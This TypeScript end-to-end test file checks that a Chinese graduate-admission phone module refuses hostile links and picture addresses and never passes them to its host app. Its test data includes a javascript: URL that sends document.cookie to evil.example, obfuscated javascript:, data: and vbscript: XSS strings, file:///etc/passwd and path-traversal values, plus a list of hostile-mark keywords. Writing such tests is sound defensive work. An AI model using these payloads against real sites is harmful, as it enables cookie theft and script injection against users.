import type { FrameLocator, Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { changeAnswer } from './support/answers';
import { newPhonePage, useFileBrowser } from './support/browser';
import { chip, fillAnswers, submitButton } from './support/diagnosis';
import { changeHomeInfo, type Json, serviceMenu } from './support/home-page';
import { screenshot } from './support/screenshot';
import { type LaunchMode, openSimulator, pageStack, type Simulator } from './support/simulator';
import { outsideSkeleton } from './support/skeleton';

const browser = useFileBrowser();

// As a hostile content server writes them; the browser reads each as a script, file, inline or blob link.
const HOSTILE = {
  consult: 'javascript:fetch("https://evil.example/?c="+document.cookie)',
  position: ' JaVaScRiPt:alert(1)',
  material: 'data:text/html,<script>alert(1)</script>',
  course: 'java\tscript:alert(1)//?id=88',
  slide: 'file:///etc/passwd',
};

/** Home info whose every link is hostile: course ids only in the links, every slide a web slide. */
function poisonLinks(data: Json): void {
  data.consultLink = HOSTILE.consult;
  data.position_link = HOSTILE.position;
  // The other spelling is removed, so the page cannot fall back on a good positioning link and
  // miss the hostile one.
  delete data.positionLink;
  data.freeMaterials = (data.freeMaterials as Json[]).map((material) => ({
    ...material,
    url: HOSTILE.material,
  }));
  // Names pulled out in the parameter are left out of `course`, so the copy loses all three id
  // spellings and keeps its other fields.
  data.coreCourse = (data.coreCourse as Json[]).map(
    ({ courseId, course_id, defaultCourseId, ...course }) => ({
      ...course,
      url: HOSTILE.course,
    }),
  );
  data.bySlide = (data.bySlide as Json[]).map(({ sourceId, source_id, ...slide }) => ({
    ...slide,
    url: HOSTILE.slide,
  }));
}

async function openPoisonedHome(
  mode: LaunchMode,
): Promise<{ page: Page; sim: Simulator; home: FrameLocator }> {
  const page = await newPhonePage(browser());
  await changeHomeInfo(page, poisonLinks);
  const sim = await openSimulator(page, { mode });
  await sim.module.getByText('核心课程').waitFor();
  return { page, sim, home: sim.module };
}

const HANDING_METHODS = ['openUrl', 'openRoute', 'openNativePage'];

/**
 * Returns the arguments rather than a count, so a failed comparison with the empty list prints the
 * address that was handed over.
 */
async function handedToHost(sim: Simulator): Promise<unknown[]> {
  const calls = await sim.logOf({ direction: 'toHost', type: 'call' });
  return calls.filter((call) => HANDING_METHODS.includes(call.method)).map((call) => call.arguments);
}

const taps: { name: string; tap: (home: FrameLocator) => Promise<void> }[] = [
  {
    name: 'the consultation entry',
    tap: (home) => serviceMenu(home).getByRole('button', { name: '1V1咨询' }).click(),
  },
  { name: 'the positioning card', tap: (home) => home.getByText('1V1定位').click() },
  { name: 'a material card', tap: (home) => home.getByText('保研全流程时间清单').click() },
  { name: 'a course card', tap: (home) => home.getByText('保研全程规划').click() },
  { name: 'a slide', tap: (home) => home.getByRole('region', { name: '轮播图' }).click() },
];

describe.each<LaunchMode>(['embedded', 'fullscreen', 'standalone'])('hostile links, %s', (mode) => {
  it.each(taps)('$name fails as an invalid link and the host never receives it', async ({ tap }) => {
    const { page, sim, home } = await openPoisonedHome(mode);
    const dialogs: string[] = [];
    // Once a listener is attached, Playwright leaves dialogs to it; one left open would block the
    // page and the test would hang instead of failing on the recorded message.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const popups: string[] = [];
    // Added after the test's own page exists, so that page is not counted as a popup.
    page.context().on('page', (popup) => popups.push(popup.url()));
    await sim.clearLog();
    await tap(home);
    // The message is awaited first because the checks after it look for absence, and would pass at
    // once if made before the tap was handled.
    await home.getByRole('alert').filter({ hasText: '链接无效' }).waitFor();
    expect(await handedToHost(sim)).toEqual([]);
    expect((await sim.state()).openedUrls).toEqual([]);
    expect(dialogs).toEqual([]);
    expect(popups).toEqual([]);
    if (mode === 'embedded') await screenshot(page, 'links-hostile-refused');
  });
});

describe('outside links', () => {
  it('open alone in a page that has no handle on the module and was sent no referrer', async () => {
    const page = await newPhonePage(browser());
    const sim = await openSimulator(page, { mode: 'standalone' });
    await sim.module.getByText('核心课程').waitFor();
    const requested = page
      .context()
      .waitForEvent('request', (request) => request.url().endsWith('/pages/consultation.html'));
    const [popup] = await Promise.all([
      page.context().waitForEvent('page'),
      serviceMenu(sim.module).getByRole('button', { name: '1V1咨询' }).click(),
    ]);
    const request = await requested;
    await popup.waitForLoadState('domcontentloaded');
    expect(await request.headerValue('referer')).toBeNull();
    expect(await popup.evaluate(() => [window.opener, document.referrer])).toEqual([null, '']);
  });
});

// Values that once reached the host: texts the URL parser refuses, a scheme behind U+0085, and filesystem.
const REFUSED_LINKS = [
  'javascript://a b/%0aalert(1)',
  'data://[x/,<script>alert(1)</script>',
  '\u0085javascript:alert(1)',
  'filesystem:https://www.pku.edu.cn/temporary/a.html',
];

// What none of them, nor a hostile course id, may bring to the host in any argument.
const HOSTILE_MARKS = [
  'alert(',
  'msgbox(',
  'javascript',
  'vbscript',
  'data:',
  'file:',
  'blob:',
  'filesystem',
  '/etc/',
];

async function hostileHandOvers(sim: Simulator): Promise<unknown[]> {
  const handed = await handedToHost(sim);
  return handed.filter((args) => {
    const text = JSON.stringify(args);
    return text.includes('\\u0085') || HOSTILE_MARKS.some((mark) => text.toLowerCase().includes(mark));
  });
}

type Surface = {
  name: string;
  poison: (data: Json, link: string) => void;
  tap: (home: FrameLocator) => Promise<void>;
};

const withoutCourseIds = ({ courseId, course_id, defaultCourseId, ...course }: Json): Json => course;

const homeSurfaces: Surface[] = [
  {
    name: 'the consultation entry ("openUrl")',
    poison: (data, link) => {
      data.consultLink = link;
    },
    tap: taps[0]?.tap ?? (async () => {}),
  },
  {
    name: 'a material card ("openUrl")',
    poison: (data, link) => {
      data.freeMaterials = (data.freeMaterials as Json[]).map((material) => ({ ...material, url: link }));
    },
    tap: taps[2]?.tap ?? (async () => {}),
  },
  {
    name: 'a course link ("openRoute" /webview)',
    poison: (data, link) => {
      data.coreCourse = (data.coreCourse as Json[]).map((course) => ({
        ...withoutCourseIds(course),
        url: link,
      }));
    },
    tap: taps[3]?.tap ?? (async () => {}),
  },
  {
    name: 'a web slide ("openRoute" /webview)',
    poison: (data, link) => {
      data.bySlide = (data.bySlide as Json[]).map(({ sourceId, source_id, ...slide }) => ({
        ...slide,
        url: link,
      }));
    },
    tap: taps[4]?.tap ?? (async () => {}),
  },
];

// A course names its id directly, or in the query or fragment of its web link.
const HOSTILE_COURSES: Json[] = [
  { courseId: 'javascript:alert(1)' },
  { courseId: '\u0001vbscript:msgbox(1)', url: 'https://ok.example/c/15' },
  { courseId: 'file:///etc/passwd' },
  { url: 'https://ok.example/c?id=javascript:alert(1)' },
  { url: 'https://ok.example/#/?type=3&id=blob:https://ok.example/1' },
];

/** Taps, and expects the invalid-link toast, nothing handed on, and `frames` module frames still the only ones open. */
async function tapAndExpectRefusal(sim: Simulator, tap: () => Promise<void>, frames = 1) {
  await sim.clearLog();
  await tap();
  await sim.module.getByRole('alert').filter({ hasText: '链接无效' }).waitFor();
  expect(await handedToHost(sim)).toEqual([]);
  const state = await sim.state();
  expect([state.nativePages, state.frames.length]).toEqual([[], frames]);
}

describe('hostile links that the parser refuses, embedded', () => {
  describe.each(homeSurfaces)('$name', ({ poison, tap }) => {
    it.each(REFUSED_LINKS)('fails %j as an invalid link, handed to no one', async (link) => {
      const page = await newPhonePage(browser());
      await changeHomeInfo(page, (data) => poison(data, link));
      const sim = await openSimulator(page, { mode: 'embedded' });
      await sim.module.getByText('核心课程').waitFor();
      await tapAndExpectRefusal(sim, () => tap(sim.module));
      await page.close();
    });
  });

  it.each(HOSTILE_COURSES)(
    'a course of %j opens no host page and fails as an invalid link',
    async (fields) => {
      const page = await newPhonePage(browser());
      await changeHomeInfo(page, (data) => {
        data.coreCourse = (data.coreCourse as Json[]).map((course) => ({
          ...withoutCourseIds(course),
          url: '',
          ...fields,
        }));
      });
      const sim = await openSimulator(page, { mode: 'embedded' });
      await sim.module.getByText('核心课程').waitFor();
      await tapAndExpectRefusal(sim, () => sim.module.getByText('保研全程规划').click());
      await page.close();
    },
  );

  it.each(REFUSED_LINKS.slice(2))('a material download of %j fails as an invalid link', async (link) => {
    const page = await newPhonePage(browser());
    await changeHomeInfo(page, (data) => {
      data.freeMaterials = (data.freeMaterials as Json[]).map((material) => ({ ...material, url: link }));
    });
    const sim = await openSimulator(page, { mode: 'embedded', route: '/baoyan/materials' });
    const download = sim.module.getByRole('button', { name: /^下载 / }).first();
    await download.waitFor();
    await tapAndExpectRefusal(sim, () => download.click());
    await page.close();
  });
});

describe('a hostile AI link, embedded', () => {
  it.each(['filesystem:https://www.pku.edu.cn/temporary/report.html', 'javascript://[x/%0aalert(1)'])(
    'the assessment’s unlock button fails %j as an invalid link',
    async (link) => {
      const page = await newPhonePage(browser());
      await changeHomeInfo(page, (data) => {
        data.aiLink = link;
      });
      const sim = await openSimulator(page, { mode: 'embedded' });
      await serviceMenu(sim.module).getByRole('button', { name: 'AI诊断' }).click();
      await expect.poll(async () => (await sim.state()).frames.length).toBe(2);
      await submitButton(sim.module).waitFor();
      await fillAnswers(sim.module);
      await chip(sim.module, '所在年级', '大三').click();
      await chip(sim.module, '目标院校层次', '985').click();
      await submitButton(sim.module).click();
      const unlock = sim.module.getByRole('button', { name: '点击解锁更多内容' });
      await unlock.waitFor();
      // The assessment's full-screen container stays open over the home page.
      await tapAndExpectRefusal(sim, () => unlock.click(), 2);
      await page.close();
    },
  );
});

describe('a hostile article link in the baoyan news column, embedded', () => {
  async function openPoisonedColumn(link: string) {
    const page = await newPhonePage(browser());
    await changeAnswer<{ list: Json[] }>(page, '/api/v1/news/lists', (data) => {
      data.list = data.list.map(({ outLink, ...article }) => ({ ...article, out_link: link }));
    });
    const sim = await openSimulator(page, { mode: 'embedded', route: '/baoyan/news?tab=baoyan' });
    const column = sim.module.getByRole('list', { name: '保研资讯列表' });
    const article = outsideSkeleton(sim.module, column.getByRole('button')).first();
    await article.waitFor();
    return { page, sim, article };
  }

  it.each(REFUSED_LINKS)('%j: the host gets the article by its id, without the link', async (link) => {
    const { page, sim, article } = await openPoisonedColumn(link);
    await sim.clearLog();
    await article.click();
    const call = await sim.waitForLog({ direction: 'toHost', type: 'call', method: 'openNativePage' });
    expect(call.arguments).toEqual(expect.objectContaining({ page: 'newsDetail', columnId: 3 }));
    expect(call.arguments).not.toHaveProperty('outLink');
    expect(await hostileHandOvers(sim)).toEqual([]);
    await page.close();
  });

  it('when the host has no page for it, the link fails as invalid and opens nowhere', async () => {
    const { page, sim, article } = await openPoisonedColumn(REFUSED_LINKS[0] ?? '');
    await sim.setAnswerMode('openNativePage', 'error');
    await sim.clearLog();
    await article.click();
    await sim.module.getByRole('alert').filter({ hasText: '链接无效' }).waitFor();
    expect(await hostileHandOvers(sim)).toEqual([]);
    expect(await pageStack(sim.module)).toEqual(['/baoyan/news?tab=baoyan']);
    await page.close();
  });
});

describe('hostile picture addresses', () => {
  const PICTURES = [
    'javascript:alert(1)',
    'file:///etc/passwd',
    'blob:https://www.pku.edu.cn/3f2a9c1e-0000-4000-8000-000000000000',
    'vonta://avatar/self',
    '../../../../etc/passwd',
    '/etc/passwd',
    ' https://evil.example/a.png',
  ];

  it('show the fallback, and the browser asks for none of them', async () => {
    const page = await newPhonePage(browser());
    await changeHomeInfo(page, (data) => {
      data.coreCourse = (data.coreCourse as Json[]).map((course, index) => {
        const { coverUrl, cover_url, ...rest } = course;
        return { ...rest, coverUrl: PICTURES[index % PICTURES.length] };
      });
      data.bySlide = (data.bySlide as Json[]).map(({ imgUrl, img_url, ...slide }, index) => ({
        ...slide,
        imgUrl: PICTURES[index % PICTURES.length],
      }));
    });
    const asked: string[] = [];
    page.on('request', (request) => asked.push(request.url()));
    const sim = await openSimulator(page, { mode: 'embedded' });
    const fallbacks = sim.module.locator('[data-image-state="fallback"]');
    await expect.poll(() => fallbacks.count()).toBeGreaterThanOrEqual(3);
    const frame = await sim.moduleFrame();
    const sources = await frame.evaluate(() =>
      [...document.images].map((image) => image.getAttribute('src') ?? ''),
    );
    expect(sources.filter((src) => PICTURES.includes(src))).toEqual([]);
    expect(
      asked.filter(
        (url) => !/^https?:/.test(url) || url.includes('/etc/passwd') || url.includes('evil.example'),
      ),
    ).toEqual([]);
    await screenshot(page, 'links-hostile-pictures');
    await page.close();
  });
});
